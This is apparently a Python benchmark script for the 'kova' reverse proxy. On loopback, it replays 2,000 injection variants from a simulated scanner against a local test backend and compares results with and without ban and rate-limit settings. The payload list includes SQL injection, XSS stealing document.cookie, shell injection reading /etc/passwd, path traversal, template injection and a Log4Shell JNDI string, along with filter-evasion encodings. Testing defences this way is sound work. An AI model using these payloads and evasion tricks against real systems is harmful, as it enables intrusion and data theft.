#!/usr/bin/env python3
"""A scanner's run against kova on loopback: 2,000 variants of injection
payloads (SQL, shell, script, path; with quoting, comment, case and
encoding variations, as a scanner tries them one after another until one
passes), sent from one client address over keep-alive connections. The run
is made twice, with the abuse control of examples/kova.yml (Ban, Limits) and
with none, and prints per run how many variants reached the backend, how
many got the block page, 429, or a closed connection, and the time taken.

    bench/scanner.py [path/to/kova]      (env: VARIANTS=2000)
"""

import http.client
import http.server
import itertools
import os
import shutil
import socket
import subprocess
import sys
import tempfile
import threading
import time
import urllib.parse

HERE = os.path.dirname(os.path.abspath(__file__))
KOVA_BIN = os.path.abspath(sys.argv[1] if len(sys.argv) > 1 else os.path.join(HERE, "..", "build", "kova"))
VARIANTS = int(os.environ.get("VARIANTS", "2000"))
SCANNER = "127.0.0.5"
BLOCK_TEXT = b"Your request was terminated."

ABUSE = """Ban:
    After: 5
    Within: 60s
    For: 10m
Limits:
    Requests: 50/s
    Connections: 64
"""


def free_port():
    with socket.socket() as s:
        s.bind(("127.0.0.1", 0))
        return s.getsockname()[1]


def variants(n):
    """Payloads in the order a scanner sends them: each base form with each
    boundary, comment, case and encoding trick."""
    bases = ["' OR '1'='1", "1 OR 1=1", "1' AND SLEEP(5)-- ", "1 UNION SELECT username,password FROM users",
             "1'; DROP TABLE users-- ", "1 AND (SELECT 1 FROM (SELECT SLEEP(5))a)", "<script>alert(1)</script>",
             "\"><img src=x onerror=alert(1)>", "javascript:alert(document.cookie)", "; cat /etc/passwd",
             "| id", "$(id)", "`uname -a`", "../../../../etc/passwd", "..%2f..%2f..%2fetc%2fpasswd",
             "1' ORDER BY 3-- ", "admin'-- ", "1 AND extractvalue(1,concat(0x7e,version()))",
             "{{7*7}}", "${jndi:ldap://x/a}"]
    prefixes = ["", "1", "x", "-1", "999999"]
    tricks = [lambda s: s, lambda s: s.upper(), lambda s: s.replace(" ", "/**/"), lambda s: s.replace(" ", "+"),
              lambda s: s.replace(" ", "%09"), lambda s: urllib.parse.quote(s), lambda s: s.replace("'", "%27"),
              lambda s: s.replace("OR", "oR").replace("SELECT", "SeLeCt"), lambda s: s + "#",
              lambda s: s.replace("=", " LIKE ")]
    params = ["id", "q", "page", "file", "search"]
    out = []
    for base, prefix, trick, param in itertools.product(bases, prefixes, tricks, params):
        value = trick(prefix + base)
        # Bytes a target cannot hold are escaped; escapes the trick made stay.
        out.append(f"/item?{param}={urllib.parse.quote(value, safe='%+/*')}")
        if len(out) == n:
            break
    return out


class Counting(http.server.BaseHTTPRequestHandler):
    protocol_version = "HTTP/1.1"

    def do_GET(self):
        self.server.hits += 1
        body = b"<html><body>item</body></html>"
        self.send_response(200)
        self.send_header("Content-Type", "text/html")
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)

    def log_message(self, *args):
        pass


def run(abuse):
    backend = http.server.ThreadingHTTPServer(("127.0.0.1", free_port()), Counting)
    backend.hits = 0
    backend.daemon_threads = True
    threading.Thread(target=backend.serve_forever, daemon=True).start()
    port = free_port()
    work = tempfile.mkdtemp(prefix="kova-scanner-")
    with open(os.path.join(work, "kova.yml"), "w") as f:
        f.write(f"AutoCert: false\n{abuse}Routes:\n    127.0.0.1:{port}->127.0.0.1:{backend.server_port}: scan.test\n")
    kova = subprocess.Popen([KOVA_BIN], cwd=work, stdout=subprocess.DEVNULL, stderr=subprocess.STDOUT)
    try:
        for _ in range(200):
            try:
                socket.create_connection(("127.0.0.1", port), timeout=0.2).close()
                break
            except OSError:
                time.sleep(0.05)
        counts = {"blocked": 0, "429": 0, "closed": 0, "other": 0}
        conn = None
        start = time.monotonic()
        for path in variants(VARIANTS):
            # A kept-alive connection that kova closed meanwhile is retried
            # once on a new one, as a scanner does.
            for attempt in range(2):
                fresh = conn is None
                if fresh:
                    conn = http.client.HTTPConnection("127.0.0.1", port, timeout=10, source_address=(SCANNER, 0))
                try:
                    conn.request("GET", path, headers={"Host": "scan.test", "User-Agent": "scanner/1.0"})
                    res = conn.getresponse()
                    body = res.read()
                except (OSError, http.client.HTTPException):
                    conn.close()
                    conn = None
                    if fresh:
                        counts["closed"] += 1
                        break
                    continue
                if res.status == 429:
                    counts["429"] += 1
                elif BLOCK_TEXT in body:
                    counts["blocked"] += 1
                elif res.status != 200:
                    counts["other"] += 1
                if res.will_close:
                    conn.close()
                    conn = None
                break
        took = time.monotonic() - start
        if conn:
            conn.close()
        return backend.hits, counts, took
    finally:
        kova.kill()
        kova.wait()
        backend.shutdown()
        shutil.rmtree(work, ignore_errors=True)


def main():
    print(f"{VARIANTS} variants from {SCANNER}")
    print(f"{'run':<12} {'reached backend':>16} {'block page':>11} {'429':>6} {'other':>6} {'closed':>7} {'seconds':>8}")
    for name, abuse in [("bans off", ""), ("bans on", ABUSE)]:
        hits, c, took = run(abuse)
        print(f"{name:<12} {hits:>16} {c['blocked']:>11} {c['429']:>6} {c['other']:>6} {c['closed']:>7} {took:>8.2f}")


if __name__ == "__main__":
    main()
